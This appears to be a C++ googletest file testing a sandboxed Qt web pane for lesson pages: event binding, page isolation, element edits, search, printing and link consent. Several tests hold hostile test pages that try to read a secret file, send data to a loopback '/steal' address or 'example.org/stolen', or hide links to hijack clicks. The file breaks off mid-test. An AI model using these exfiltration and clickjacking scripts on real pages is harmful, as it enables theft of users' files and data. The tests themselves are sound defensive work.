// Page events of a local page reach the bound handlers with the element id, but
// only when the user caused them; a page's own script can read no file, reach
// no address and open nothing; only a link the user clicks leaves the program.
#include "platform/web/webpane.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <map>

#include <QAbstractButton>
#include <QApplication>
#include <QImage>
#include <QMessageBox>
#include <QScreen>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTest>
#include <QWebEngineProfile>
#include <QWebEngineUrlRequestInfo>
#include <QWebEngineUrlRequestInterceptor>
#include <QWebEngineView>

#include "learner_input.h"
#include "modal_answer.h"
#include "platform/print.h"
#include "platform/ui/desktop.h"
#include "platform/ui/dialogs.h"
#include "platform/web/localpages.h"
#include "test_env.h"

// Addresses and texts read as text in failure messages.
inline void PrintTo(const QUrl& url, std::ostream* out) {
    *out << url.toString().toStdString();
}
// Both overloads stand in the global namespace, where the Qt types live, because googletest finds
// PrintTo by argument-dependent lookup. Moved into the unnamed namespace below, they would not be
// picked up from inside googletest's own templates.
inline void PrintTo(const QString& text, std::ostream* out) {
    *out << text.toStdString();
}

namespace {

using namespace platform::web;

// Qt allows one application object in a process, so the first call makes it and later calls return
// the same one. argc and argv are static because QApplication keeps referring to them for as long
// as it lives. The object is never deleted.
QApplication& app() {
    static int argc = 1;
    static char name[] = "webpane_test";
    static char* argv[] = {name, nullptr};
    static QApplication* instance = new QApplication(argc, argv);
    return *instance;
}

// The heights fix where things lie: s1 covers y 0 to 40, the second paragraph with w2 covers 40 to
// 80, and the link 80 to 110. The second paragraph has no id on purpose; the first test checks how
// that shows in the id path.
constexpr const char* kPage = R"(<html><body style="margin:0">
<div id="lesson"><p id="s1" style="height:40px;margin:0">First sentence</p><p style="height:40px;margin:0"><b id="w2">word</b> more</p></div>
<a id="out" href="https://example.org/elsewhere" style="display:block;height:30px">away</a>
</body></html>)";

// Polls every 20 ms and keeps the event loop running meanwhile, without which page loads and
// script results would not arrive. The limit counts only the pauses, so a condition that itself
// waits can make the whole take longer than ms. The condition is tried once more at the end, and
// it must bear being called many times.
bool waitFor(const std::function<bool()>& done, int ms = 20000) {
    for (int waited = 0; waited < ms && !done(); waited += 20) QTest::qWait(20);
    return done();
}

// Counts every connection made to it; answers with a small page.
class LoopbackServer {
public:
    // No port is given, so the system picks a free one and address() reads it back. The handler
    // captures this, so the server must stay where it was built.
    LoopbackServer() {
        server_.listen(QHostAddress::LocalHost);
        QObject::connect(&server_, &QTcpServer::newConnection, [this] {
            QTcpSocket* socket = server_.nextPendingConnection();
            // Counted on connecting, before a byte is read, so even a connection that never sends
            // a request shows up in the tests that expect zero.
            ++connections;
            // The request is not parsed: whatever arrives gets the same page. No length is sent,
            // so closing the connection is what marks the end of the body; disconnectFromHost
            // first writes out what is still pending.
            QObject::connect(socket, &QTcpSocket::readyRead, socket, [this, socket] {
                socket->readAll();
                socket->write("HTTP/1.1 200 OK\r\nContent-Type: text/html\r\nConnection: close\r\n\r\n" +
                              reply);
                socket->disconnectFromHost();
            });
        });
    }
    // The path is put in last because it may hold percent escapes: a later arg() would take "%20"
    // in it for a place marker.
    QString address(const QString& path = "/") const {
        return QString("http://127.0.0.1:%1%2").arg(server_.serverPort()).arg(path);
    }
    int connections = 0;
    // Read when a request is answered, so a test can replace it any time before it loads the page.
    QByteArray reply = "<html><body>remote</body></html>";

private:
    QTcpServer server_;
};

class WebPaneTest : public ::testing::Test {
protected:
    void SetUp() override {
        // Must come first: a widget cannot be built before the application object exists.
        app();
        pane = std::make_unique<WebPane>();
        pane->resize(400, 300);
        pane->show();
        // The lists filled here are what the tests judge by: opened holds the addresses handed
        // out, asked the texts of the questions. Both keep their order and duplicates, so
        // comparing a whole list also proves that something happened only once.
        platform::ui::setOpenUrlObserver([this](const QUrl& url) {
            opened.push_back(url);
            return true;
        });
        // The learner agrees to every link away unless a test answers otherwise.
        platform::ui::setMessageObserver([this](const platform::ui::MessageRequest& request) {
            asked.push_back(request.text);
            return answer;
        });
    }
    // The observers capture this and outlive the fixture unless they are cleared. Members are
    // destroyed in reverse order, so opened and asked are gone before the pane is; an observer
    // still set at that point would write into dead lists.
    void TearDown() override {
        platform::ui::setOpenUrlObserver({});
        platform::ui::setMessageObserver({});
    }

    // Writes a page where the program writes its pages and shows it.
    void show(const char* name, const std::string& html) {
        // Returns only once the bridge is connected, so bindings and clicks that follow have a
        // page that listens. A failed ASSERT here leaves just this helper, not the calling test.
        // It suits local pages only, since a remote page never gets a bridge.
        cvn::test::writeFile(home.path("alltmpfile") / name, html);
        ASSERT_TRUE(pane->loadFile(home.path("alltmpfile") / name));
        ASSERT_TRUE(waitFor([&] { return pane->isBridgeReady(); })) << "the bridge never connected";
    }
    // Turns the callback of runScript into a plain return value by running the event loop until it
    // comes. The script runs among the page's own scripts and sees their variables; cvnKit is
    // reached through evaluateKit instead. The value is that of the last expression, which is why
    // scripts run for their effect end in "; 1". On a timeout the test is marked failed and an
    // invalid QVariant comes back.
    QVariant evaluate(const QString& script) {
        QVariant result;
        bool done = false;
        pane->runScript(script, [&](const QVariant& v) {
            result = v;
            done = true;
        });
        EXPECT_TRUE(waitFor([&] { return done; })) << script.toStdString();
        return result;
    }
    // The middle of an element, in the pane's coordinates.
    QPoint centreOf(const char* id) {
        // The rectangle is relative to the visible part of the page, which equals pane coordinates
        // as long as the page is not zoomed. For the link "out" of kPage in the 400 pixel wide
        // pane: left 0 + 400/2 = 200 and top 80 + 30/2 = 95. If the id is missing the script
        // yields no list and the result is (0, 0).
        const QVariantList box = evaluate(QString("(function(){var r=document.getElementById('%1')"
                                                  ".getBoundingClientRect();return [r.left+r.width/2,"
                                                  "r.top+r.height/2];})()")
                                              .arg(id))
                                     .toList();
        return box.size() == 2 ? QPoint(box[0].toInt(), box[1].toInt()) : QPoint();
    }
    // Qt WebEngine takes its input in an inner widget that the view names as its focus proxy.
    // Mouse events sent to the view itself would not reach the page.
    QWidget* surface() const { return pane->view()->focusProxy(); }

    // Declared before the pane so that it is destroyed after it: the folder with the pages
    // outlasts the pane that shows them.
    cvn::test::TempHome home;
    std::unique_ptr<WebPane> pane;
    std::vector<QUrl> opened;
    std::vector<QString> asked;
    int answer = platform::ui::kAnswerYes;
};

// One press on w2 must call two handlers, the one bound to the enclosing "lesson" first and the
// one bound to the empty id, the whole document, second. Both see w2, the innermost element
// pressed, not the element they were bound to. The dblclick handler is there to show that a single
// press does not set it off.
TEST_F(WebPaneTest, EventsReachTheNamedHandlerWithTheElementId) {
    show("page.htm", kPage);
    std::vector<QString> calls;
    pane->bindEvent("mousedown", "lesson",
                    [&] { calls.push_back("lesson:" + pane->currentEvent().elementId); });
    pane->bindEvent("mousedown", "", [&] { calls.push_back("document:" + pane->currentEvent().elementId); });
    pane->bindEvent("dblclick", "lesson", [&] { calls.push_back("never"); });
    ASSERT_NE(surface(), nullptr);
    const QPoint word = centreOf("w2");
    QTest::mousePress(surface(), Qt::RightButton, Qt::ControlModifier, word);
    QTest::mouseRelease(surface(), Qt::RightButton, Qt::ControlModifier, word);
    ASSERT_TRUE(waitFor([&] { return calls.size() >= 2; }));
    EXPECT_EQ(calls, (std::vector<QString>{"lesson:w2", "document:w2"}));
    EXPECT_EQ(pane->currentEvent().button, kButtonRight);
    EXPECT_EQ(pane->currentEvent().modifiers, kCtrl);
    // Place 0 of the path is the pressed element itself and place 1 its parent, so an ancestor
    // without an id keeps its place as an empty string instead of being left out.
    EXPECT_EQ(pane->currentEvent().idPath.value(1), "");  // the <p> without an id

    // A plain click of the left button arrives too.
    calls.clear();
    // Without this the mousedown handlers above would also answer the click and put their entries
    // in front. The point (20, 20) lies in s1, which covers the top 40 pixels.
    pane->unbindAll();
    pane->bindEvent("click", "s1", [&] { calls.push_back(pane->currentEvent().elementId); });
    QTest::mouseClick(surface(), Qt::LeftButton, Qt::NoModifier, QPoint(20, 20));
    ASSERT_TRUE(waitFor([&] { return !calls.empty(); }, 5000));
    EXPECT_EQ(calls.front(), "s1");
    EXPECT_EQ(pane->currentEvent().button, kButtonLeft);
}

// dispatchEvent returns false when a listener cancelled a cancelable event, so the two returned
// values tell directly whether the injected script stepped in. Made-up events are enough here,
// unlike for the bound handlers, which answer only to the user. Key code 116 is F5.
TEST_F(WebPaneTest, PageDecisionsAreTakenInThePage) {
    show("page.htm", kPage);
    // The context menu and the function keys are cancelled by the injected script.
    const QVariantList list =
        evaluate(
            "(function(){var e=new MouseEvent('contextmenu',{bubbles:true,cancelable:true});"
            "var k=new KeyboardEvent('keydown',{bubbles:true,cancelable:true,keyCode:116});"
            "Object.defineProperty(k,'keyCode',{get:function(){return 116;}});"
            "return [document.body.dispatchEvent(e), document.body.dispatchEvent(k)];})()")
            .toList();
    ASSERT_EQ(list.size(), 2);
    EXPECT_FALSE(list[0].toBool()) << "the context menu was not cancelled";
    EXPECT_FALSE(list[1].toBool()) << "F5 was not swallowed";
}

TEST_F(WebPaneTest, LinksAwayOpenOutsideAndPageScriptsCannotReachTheBridge) {
    show("page.htm", kPage);
    // The page's own scripts run in another world: no transport, no bridge.
    const QString seen =
        evaluate("typeof qt === 'undefined' ? 'none' : String(typeof qt.webChannelTransport)").toString();
    // Both outcomes are fine: either the page sees no qt object at all, or it sees one without a
    // transport. Only a real transport object would give another word and fail.
    EXPECT_TRUE(seen == "none" || seen == "undefined") << seen.toStdString();

    // A script's click on the link goes nowhere; the user's click opens it, once.
    evaluate("document.getElementById('out').click(); 1");
    QTest::mouseClick(surface(), Qt::LeftButton, Qt::NoModifier, centreOf("out"));
    ASSERT_TRUE(waitFor([&] { return !opened.empty(); }, 5000));
    // The extra pause gives a second opening time to arrive. Comparing the whole list then fails
    // both when the script's click got through as well and when the user's click opened the link
    // twice.
    QTest::qWait(300);
    EXPECT_EQ(opened, std::vector<QUrl>{QUrl("https://example.org/elsewhere")});
    EXPECT_TRUE(isLocalPage(pane->url())) << "the pane left our page";
}

TEST_F(WebPaneTest, HostileScriptReadsNothingReachesNothingAndFiresNothing) {
    LoopbackServer server;
    cvn::test::writeFile(home.path("secret.txt"), "the learner's notes");
    const std::string secret = home.path("secret.txt").string();
    const std::string loopback = server.address("/steal").toStdString();
    // The page tries each way out in turn while it loads: reading the secret by file address and
    // by the pages' own scheme, reading from the server, then a picture, new windows, a click on
    // the link, a posted form and a change of location. The requests are synchronous, so results
    // is complete before the rest runs. A refused send throws and gives "blocked", while even an
    // empty answer would give "read:".
    show("hostile.htm", R"(<html><body style="margin:0">
<p id="target" style="height:40px;margin:0">press here</p>
<a id="out" href="https://example.org/clicked" style="display:block;height:30px">away</a>
<form id="post" method="post" action=")" +
                            loopback + R"("><input name="q" value="1"></form>
<script>
var results = [];
function read(address) {
  try { var x = new XMLHttpRequest(); x.open('GET', address, false); x.send(); return 'read:' + x.responseText; }
  catch (e) { return 'blocked'; }
}
results.push(read('file://)" +
                            secret + R"('));
results.push(read('cvnpage://local)" +
                            secret + R"('));
results.push(read(')" + loopback +
                            R"('));
new Image().src = ')" + loopback +
                            R"(';
window.open('file://)" + secret +
                            R"(');
window.open(')" + loopback + R"(');
document.getElementById('out').click();
setTimeout(function () {
  document.getElementById('post').submit();
  location = ')" + loopback +
                            R"(';
  window.hostileDone = true;
}, 0);
</script></body></html>)");
    std::vector<QString> calls;
    pane->bindEvent("mousedown", "target", [&] { calls.push_back(pane->currentEvent().type); });
    // The flag is set after the form and the change of location have been tried. Had either
    // replaced the page, the flag would be gone with it and this wait would fail.
    ASSERT_TRUE(waitFor([&] { return evaluate("window.hostileDone === true").toBool(); }));
    EXPECT_EQ(evaluate("results.join('|')").toString(), "blocked|blocked|blocked");
    // Events a script makes, once the bridge listens: a synthetic press, and a
    // made-up element carrying a bound id, pressed and clicked by script.
    evaluate(
        "document.getElementById('target').dispatchEvent(new MouseEvent('mousedown', {bubbles: true}));"
        "var madeUp = document.createElement('span'); madeUp.id = 'target';"
        "document.body.appendChild(madeUp);"
        "madeUp.dispatchEvent(new MouseEvent('mousedown', {bubbles: true})); madeUp.click();"
        "document.getElementById('out').click(); window.open('https://example.org/script'); 1");

    // The user's own press and click still work; what the script did arrived
    // before them (the channel keeps order) and fired nothing, opened nothing.
    QTest::mouseClick(surface(), Qt::LeftButton, Qt::NoModifier, centreOf("target"));
    ASSERT_TRUE(waitFor([&] { return !calls.empty(); }, 5000));
    QTest::mouseClick(surface(), Qt::LeftButton, Qt::NoModifier, centreOf("out"));
    ASSERT_TRUE(waitFor([&] { return !opened.empty(); }, 5000));
    QTest::qWait(500);
    // One entry stands for the user's press. The two synthetic presses, one on the real element
    // and one on the made-up one with the same id, would each have added another.
    EXPECT_EQ(calls, std::vector<QString>{"mousedown"});
    EXPECT_EQ(opened, std::vector<QUrl>{QUrl("https://example.org/clicked")});
    // This one number covers the request, the picture, the windows, the form and the change of
    // location, since all of them point at the same server.
    EXPECT_EQ(server.connections, 0) << "a local page reached the network";
    // The address of a local page carries the full file path as its path, so this compares with
    // the file that was shown.
    EXPECT_EQ(pane->url().path(), QString::fromStdString(home.path("alltmpfile/hostile.htm").string()));
}

TEST_F(WebPaneTest, OnlyPagesOfThePageFoldersLoadWithTheirPicturesAndFrames) {
    cvn::test::writeFile(home.path("outside.htm"), "<html><body>outside</body></html>");
    cvn::test::writeFile(home.path("alltmpfile/frame.htm"), "<html><body>in the frame</body></html>");
    // By its own name the link lies in an allowed folder, but its target does not. The refusal
    // expected below shows that the place a path leads to decides, not the place it is written in.
    std::filesystem::create_symlink(home.path("outside.htm"), home.path("alltmpfile/link.htm"));
    EXPECT_FALSE(pane->loadFile(home.path("outside.htm")));
    EXPECT_FALSE(pane->loadFile(home.path("alltmpfile/link.htm"))) << "a link out of the folder";
    EXPECT_FALSE(pane->loadFile(home.path("alltmpfile/missing.htm")));
    EXPECT_FALSE(
        pane->loadUrl(QUrl::fromLocalFile(QString::fromStdString(home.path("outside.htm").string()))));
    EXPECT_FALSE(pane->loadUrl(QUrl("ftp://example.org/page.htm")));
    // Being in a page folder is not enough: the same file under a file address does not count as a
    // local page. The next check is the reverse case, the right scheme with a file outside the
    // folders.
    EXPECT_FALSE(
        isLocalPage(QUrl::fromLocalFile(QString::fromStdString(home.path("alltmpfile/frame.htm").string()))));
    EXPECT_FALSE(isLocalPage(QUrl(QString("cvnpage://local") + home.path("outside.htm").c_str())));
    EXPECT_TRUE(localPageUrl(home.path("alltmpfile/frame.htm")).has_value());

    // The frame is named with the page; nothing else of the folder loads with it.
    cvn::test::writeFile(home.path("alltmpfile/frames.htm"),
                         R"(<html><body><iframe id="f" src="frame.htm"></iframe>
<iframe id="g" src="../outside.htm"></iframe><img id="i" src="frame.htm"></body></html>)");
    // The second argument names further files the page may load with it. frame.htm is listed and
    // must appear in its frame; the other frame's file lies outside the folder and is not listed.
    ASSERT_TRUE(pane->loadFile(home.path("alltmpfile/frames.htm"), {home.path("alltmpfile/frame.htm")}));
    ASSERT_TRUE(waitFor([&] { return pane->isBridgeReady(); })) << "the bridge never connected";
    // Polled because a connected bridge says nothing about the frames, which may still be loading.
    // contentDocument is readable only within the same origin, so this also shows that the two
    // pages share one.
    ASSERT_TRUE(waitFor([&] {
        return evaluate(
                   "(function(){var d=document.getElementById('f').contentDocument;"
                   "return !!d && !!d.body && d.body.innerText === 'in the frame';})()")
            .toBool();
    })) << "a frame of our own did not load";
    // Only the file's text counts as a failure. A frame with no readable document or with some
    // error text passes, so the check does not depend on how a refusal looks.
    EXPECT_NE(evaluate("(function(){var d=document.getElementById('g').contentDocument;"
                       "return d && d.body ? d.body.innerText : '';})()")
                  .toString(),
              "outside");

    // A window may allow a folder of its own.
    allowPageFolder(home.path("lessons"));
    cvn::test::writeFile(home.path("lessons/one.htm"), "<html><body>one</body></html>");
    EXPECT_TRUE(pane->loadFile(home.path("lessons/one.htm")));
}

// A hostile page in a page folder: its script rides on the learner's clicks
// (window.open inside the click) and reads the folder's other files in frames.
// Nothing opens; it sees only what the program showed with it.
TEST_F(WebPaneTest, APageScriptRidingOnAClickOpensNothingAndReadsNoOtherPage) {
    // Both files lie in the same folder as the hostile page, but show() names no companions to
    // loadFile, so lying side by side must not be enough to read them.
    cvn::test::writeFile(home.path("alltmpfile/other.htm"), "<html><body>another lesson</body></html>");
    cvn::test::writeFile(home.path("alltmpfile/tmplesson.dat"), "lesson data");
    show("hostile.htm", R"(<html><body style="margin:0">
<p id="target" style="height:40px;margin:0">press here</p>
<a id="plain" href="#top" style="display:block;height:30px">plain</a>
<a id="out" href="https://example.org/clicked#part" style="display:block;height:30px">away</a>
<iframe id="a" src="other.htm"></iframe><iframe id="b" src="tmplesson.dat"></iframe>
<script>
function text(id) {
  try { var d = document.getElementById(id).contentDocument; return d && d.body ? d.body.innerText : ''; }
  catch (e) { return ''; }
}
document.addEventListener('click', function () {
  window.open('https://example.org/stolen?' + encodeURIComponent(text('a') + text('b')));
});
</script></body></html>)");
    // The frames get time to load before their emptiness is checked; asked at once, they would be
    // empty in any case.
    QTest::qWait(500);
    EXPECT_EQ(evaluate("text('a') + text('b')").toString(), "");
    QTest::mouseClick(surface(), Qt::LeftButton, Qt::NoModifier, centreOf("target"));
    // The link to "#top" only moves within the page, so it has nothing to open itself. It is
    // clicked because a click on a link also runs the page's listener, which tries to open its
    // window inside a real user gesture.
    QTest::mouseClick(surface(), Qt::LeftButton, Qt::NoModifier, centreOf("plain"));
    QTest::qWait(800);
    EXPECT_TRUE(opened.empty()) << "a page script opened a window inside the learner's click";
    QTest::mouseClick(surface(), Qt::LeftButton, Qt::NoModifier, centreOf("out"));
    QTest::qWait(800);
    // The script's window takes the click's gesture, so even the link may stay shut;
    // what opens, if anything, is the link the learner clicked.
    for (const QUrl& url : opened) EXPECT_EQ(url, QUrl("https://example.org/clicked#part"));

    // On a page without such a script the learner's click opens the link, with its own fragment, once.
    opened.clear();
    show("link.htm", R"(<html><body style="margin:0">
<a id="out" href="https://example.org/clicked#part" style="display:block;height:30px">away</a></body></html>)");
    QTest::mouseClick(surface(), Qt::LeftButton, Qt::NoModifier, centreOf("out"));
    ASSERT_TRUE(waitFor([&] { return !opened.empty(); }, 5000));
    QTest::qWait(300);
    EXPECT_EQ(opened, std::vector<QUrl>{QUrl("https://example.org/clicked#part")});
}

TEST_F(WebPaneTest, ARemotePageGetsNoBridgeAndGoesNowhereByItself) {
    LoopbackServer server;
    server.reply = R"(<html><body style="margin:0"><a id="out" href="https://example.org/news"
style="display:block;height:30px">news</a><script>window.open('https://example.org/popup');
window.bridged = typeof qt !== 'undefined';</script></body></html>)";
    bool loaded = false;
    // show() cannot be used here since it waits for a bridge that never comes. The handler is set
    // before loading starts, so the end of the load cannot be missed.
    pane->onLoadFinished([&](bool ok) { loaded = ok; });
    ASSERT_TRUE(pane->loadUrl(QUrl(server.address("/start"))));
    ASSERT_TRUE(waitFor([&] { return loaded; }));
    EXPECT_FALSE(evaluate("window.bridged").toBool());
    // The page has already tried a popup while loading, and now a script tries to move it. Both
    // come before the user's click, so a list with nothing but the clicked address, and a path
    // that is still the first one, show that neither worked.
    evaluate(QString("location = '%1'; 1").arg(server.address("/moved")));
    QTest::mouseClick(surface(), Qt::LeftButton, Qt::NoModifier, centreOf("out"));
    ASSERT_TRUE(waitFor([&] { return !opened.empty(); }, 5000));
    QTest::qWait(300);
    EXPECT_EQ(opened, std::vector<QUrl>{QUrl("https://example.org/news")});
    EXPECT_EQ(pane->url().path(), "/start");
    EXPECT_FALSE(pane->isBridgeReady());
}

}  // namespace

namespace {

// The word ids start again in each sentence, so a word is only unique together with its sentence,
// as in "ste1>wrd0". The inline colour on the first word of ste1 serves the test of the pane
// style.
constexpr const char* kLessonPage = R"(<html><body style="margin:0">
<p><label id="ste0"><a id="wrd0">Hello</a> <a id="wrd1">world</a>.</label></p>
<p><label id="ste1"><a id="wrd0" style="color:#ff0000">Worldwide</a> <a id="wrd1">WORLD</a> news</label></p>
</body></html>)";

}  // namespace

TEST_F(WebPaneTest, EventsCarryTagParentTextAndScreenBox) {
    show("lesson.htm", kLessonPage);
    int calls = 0;
    pane->bindEvent("mousedown", "", [&] { ++calls; });
    // The first word of the second sentence (the ids of words repeat per sentence).
    const QVariantList box = evaluate(
                                 "(function(){var r=document.getElementById('ste1').getBoundingClientRect();"
                                 "return [r.left+5,r.top+r.height/2];})()")
                                 .toList();
    ASSERT_EQ(box.size(), 2);
    const QPoint word(box[0].toInt(), box[1].toInt());
    QTest::mousePress(surface(), Qt::RightButton, Qt::NoModifier, word);
    QTest::mouseRelease(surface(), Qt::RightButton, Qt::NoModifier, word);
    ASSERT_TRUE(waitFor([&] { return calls > 0; }));
    // The handler only counts; the event is read after it has returned, which works because
    // currentEvent keeps the last event that was delivered.
    const PageEvent& e = pane->currentEvent();
    EXPECT_EQ(e.tag, "A");
    EXPECT_EQ(e.elementId, "wrd0");
    EXPECT_EQ(e.parentId, "ste1");
    EXPECT_EQ(e.text, "Worldwide");
    // The box is on the screen where the word is drawn.
    const QPoint onScreen = surface()->mapToGlobal(word);
    EXPECT_FALSE(e.screenRect.isEmpty());
    EXPECT_LE(e.screenRect.top(), onScreen.y());
    // QRect::bottom() is top + height - 1, so a box with top 100 and height 20 gives 119. Adding 1
    // allows for a point right on the lower edge.
    EXPECT_GE(e.screenRect.bottom() + 1, onScreen.y());
}

TEST_F(WebPaneTest, ElementChangesApplyInOneBatchAndSkipMissingElements) {
    show("lesson.htm", kLessonPage);
    // Each change names an element, what to change and the new value. An empty path means the
    // body, and "parent>child" finds a word inside its sentence. The second entry points to a
    // sentence that does not exist; the ones after it must still take effect.
    pane->setElements({{"ste1>wrd1", "style.fontWeight", "bold"},
                       {"ste9>wrd0", "style.color", "red"},
                       {"ste0", "innerHTML", "<b id='x'>new</b>"},
                       {"", "style.backgroundColor", "#E4E4E4"}});
    const QVariantList seen =
        pane->evaluateKit(
                "[document.getElementById('ste1').children[1].style.fontWeight,"
                "document.getElementById('x').textContent, document.body.style.backgroundColor,"
                "document.getElementById('ste0').children[0].id]")
            .toList();
    ASSERT_EQ(seen.size(), 4);
    EXPECT_EQ(seen[0].toString(), "bold");
    EXPECT_EQ(seen[1].toString(), "new");
    // The page gives colours back in decimal: hex E4 is 14 * 16 + 4 = 228.
    EXPECT_EQ(seen[2].toString(), "rgb(228, 228, 228)");
    EXPECT_EQ(seen[3].toString(), "x");
    // Text stays text; an element goes in after another, and one goes.
    pane->setElements({{"ste1>wrd0", "textContent", "<i>plain</i>"},
                       {"ste0", "afterHTML", "<br id='br0'>"},
                       {"ste1>wrd1", "remove", ""}});
    const QVariantList after = pane->evaluateKit(
                                       "[cvnKit.textOf('ste1>wrd0'), "
                                       "document.getElementById('ste0').nextElementSibling.id,"
                                       "cvnKit.textOf('ste1>wrd1'), document.querySelectorAll('i').length]")
                                   .toList();
    ASSERT_EQ(after.size(), 4);
    EXPECT_EQ(after[0].toString(), "<i>plain</i>");
    EXPECT_EQ(after[1].toString(), "br0");
    // A null, not an empty string, tells that the element is gone, as opposed to being there
    // without text.
    EXPECT_TRUE(after[2].isNull());
    EXPECT_EQ(after[3].toInt(), 0);
}

TEST_F(WebPaneTest, ThePaneStyleComesAfterThePagesOwnOnEveryPage) {
    // Quotes and a backslash reach the page as written.
    pane->setPageStyle(R"(a { color: rgb(1, 2, 3) } label::after { content: "'\\" })");
    // Both rules for links have the same specificity, so the later one wins; the pane's colour
    // shows only if its style follows the page's. The style is set once, before two pages load, so
    // it must also hold for the second.
    const std::string page = std::string("<style>a { color: rgb(9, 9, 9) }</style>") + kLessonPage;
    for (const char* name : {"lesson.htm", "again.htm"}) {
        show(name, page);
        const QVariantList seen =
            pane->evaluateKit(
                    "[getComputedStyle(document.getElementById('ste0').children[0]).color,"
                    "getComputedStyle(document.getElementById('ste1').children[0]).color,"
                    "getComputedStyle(document.getElementById('ste0'), '::after').content]")
                .toList();
        ASSERT_EQ(seen.size(), 3) << name;
        EXPECT_EQ(seen[0].toString(), "rgb(1, 2, 3)");
        EXPECT_EQ(seen[1].toString(), "rgb(255, 0, 0)") << "an element's own style still wins";
        EXPECT_EQ(seen[2].toString(), R"("'\\")");
    }
}

// The names of the files the pages ask for, in the order asked.
class RequestRecorder final : public QWebEngineUrlRequestInterceptor {
public:
    // Notes the name and leaves the request untouched, so it goes on as it would without the
    // recorder. A name is noted whether or not the request is answered.
    void interceptRequest(QWebEngineUrlRequestInfo& info) override {
        asked.push_back(info.requestUrl().fileName());
    }
    std::vector<QString> asked;
};

TEST_F(WebPaneTest, APictureThePaneStyleNamesIsAskedForAsThePageStartsNotWhenItIsDrawn) {
    std::filesystem::create_directories(home.path("alltmpfile"));
    for (const char* name : {"tile.png", "read.png"}) {
        QImage picture(8, 8, QImage::Format_RGB32);
        picture.fill(Qt::darkGreen);
        ASSERT_TRUE(picture.save(QString::fromStdString((home.path("alltmpfile") / name).string())));
    }
    RequestRecorder recorder;
    QWebEngineProfile* profile = static_cast<QWebEngineView*>(pane->view())->page()->profile();
    // The profile does not take ownership of the recorder, which lives on the stack of this test.
    // That is why it is unset again once both requests have been seen.
    profile->setUrlRequestInterceptor(&recorder);
    pane->setPageStyle("body { background-image: url( 'tile.png' ) }");
    // The page asks for "read.png" once it has been read: its script runs last, and
    // no look-ahead sees the address.
    show("long.htm",
         "<html><body><p>A sentence.</p><script>new Image().src = 're' + 'ad.png';</script>"
         "</body></html>");
    ASSERT_TRUE(waitFor([&] {
        return std::count(recorder.asked.begin(), recorder.asked.end(), "tile.png") > 0 &&
               std::count(recorder.asked.begin(), recorder.asked.end(), "read.png") > 0;
    })) << "not both pictures were asked for";
    profile->setUrlRequestInterceptor(nullptr);
    // The place of the first request for a name. The wait above made sure both names are in the
    // list, so neither search runs to the end; an order of page, tile.png, read.png would give 1
    // and 2.
    const auto placeOf = [&](const char* name) {
        return std::find(recorder.asked.begin(), recorder.asked.end(), name) - recorder.asked.begin();
    };
    EXPECT_LT(placeOf("tile.png"), placeOf("read.png"))
        << "the ground was asked for only once the page was read";
}

TEST_F(WebPaneTest, FindStepsThroughMatchesIgnoringCaseAndWraps) {
    show("lesson.htm", kLessonPage);
    struct Step {
        const char* text;
        bool wholeWord;
        int from;
        int start;  // -1: not found
        const char* parent;
    };
    // Text: "Hello world." then "Worldwide WORLD news" (with the blanks between).
    const QString all = pane->evaluateKit("document.body.textContent").toString();
    // These searches respect case, which is how the three words are told apart although findText
    // ignores it. Counted from the line break after the body tag, the markup puts "world" at 7,
    // "Worldwide" at 14 and "WORLD" at 24.
    const int second = static_cast<int>(all.indexOf("Worldwide"));
    const int third = static_cast<int>(all.indexOf("WORLD"));
    const int first = static_cast<int>(all.indexOf("world"));
    // With those places, a search from 8 finds 14, or 24 when only whole words count, since 14 is
    // part of a longer word. A whole-word search from 25 finds nothing further down and starts
    // again at the top, giving 7. Starting one past the last hit is what makes the search move on.
    const Step steps[] = {
        {"WORLD", false, 0, first, "ste0"},
        {"world", false, first + 1, second, "ste1"},
        {"world", true, first + 1, third, "ste1"},  // skips the longer word
        {"world", true, third + 1, first, "ste0"},  // wraps once to the top
        {"nothing", false, 0, -1, ""},
    };
    for (const Step& s : steps) {
        SCOPED_TRACE(s.text + std::string(" from ") + std::to_string(s.from));
        const auto hit = pane->findText(s.text, s.wholeWord, s.from);
        if (s.start < 0) {
            EXPECT_FALSE(hit);
            continue;
        }
        ASSERT_TRUE(hit);
        EXPECT_EQ(hit->start, s.start);
        EXPECT_EQ(hit->parentId, s.parent);
        // The selection reaches the pane a little later than the result, so it is polled. Case is
        // ignored because the selected text keeps the page's spelling: the first step looks for
        // "WORLD" and selects "world".
        EXPECT_TRUE(
            waitFor([&] { return pane->selectedText().compare(s.text, Qt::CaseInsensitive) == 0; }, 5000))
            << pane->selectedText().toStdString();
    }
    // A changed page is searched as it is now.
    pane->setElements({{"ste1", "innerHTML", "<a id='wrd0'>planet</a>"}});
    const auto changed = pane->findText("planet", false, 0);
    ASSERT_TRUE(changed);
    EXPECT_EQ(changed->parentId, "ste1");
    EXPECT_FALSE(pane->findText("worldwide", false, 0));
}

TEST_F(WebPaneTest, APanePrintsToAPdfFile) {
    show("lesson.htm", kLessonPage);
    const auto pdf = home.path("out.pdf");
    ASSERT_TRUE(platform::print::printPaneToPdf(*pane, pdf));
    // Read straight after the call without waiting, so printPaneToPdf may return only when the
    // file has been written. A PDF file begins with these five characters.
    const std::string bytes = cvn::test::readFile(pdf);
    EXPECT_EQ(bytes.substr(0, 5), "%PDF-");
}

// A hostile page lays a link the learner cannot see over what he clicks; each is
// itself the element on top at the click, however it hides. A plain click there
// asks, naming the address: 否 sends nothing out, 是 hands the address to the
// desktop, once. Links to our own pages and web site open without a question.
TEST_F(WebPaneTest, ALinkAwayFromOurOwnAddressesOpensOnlyWhenTheLearnerSaysYes) {
    LoopbackServer server;
    const QString stolen = server.address("/steal?notes=the%20learner%27s%20notes");
    struct Cover {
        const char* name;
        const char* style;
        const char* text;
    };
    const std::string words = "press anywhere, press anywhere, press anywhere";
    // The braille blank draws no dots, yet it is not white space to a program, so this link has
    // text that is not empty and still shows nothing.
    const std::string blanks = "\u2800\u2800\u2800\u2800\u2800\u2800\u2800\u2800\u2800\u2800\u2800\u2800";
    // The entries keep bare pointers into words and blanks, so those two strings must live as long
    // as this list.
    const Cover covers[] = {
        {"text filled with no colour", "-webkit-text-fill-color:transparent;", words.c_str()},
        {"a filter of no opacity", "filter:opacity(0);", words.c_str()},
        {"white text on the white ground", "color:#ffffff;background:#ffffff;", words.c_str()},
        {"a link of braille blanks", "", blanks.c_str()},
        {"a colour of 12 % alpha", "color:rgba(0,0,0,0.12);", words.c_str()},
        {"an empty link", "", ""},
        {"a see-through link", "opacity:0;", words.c_str()},
    };
    for (const Cover& cover : covers) {
        SCOPED_TRACE(cover.name);
        show(
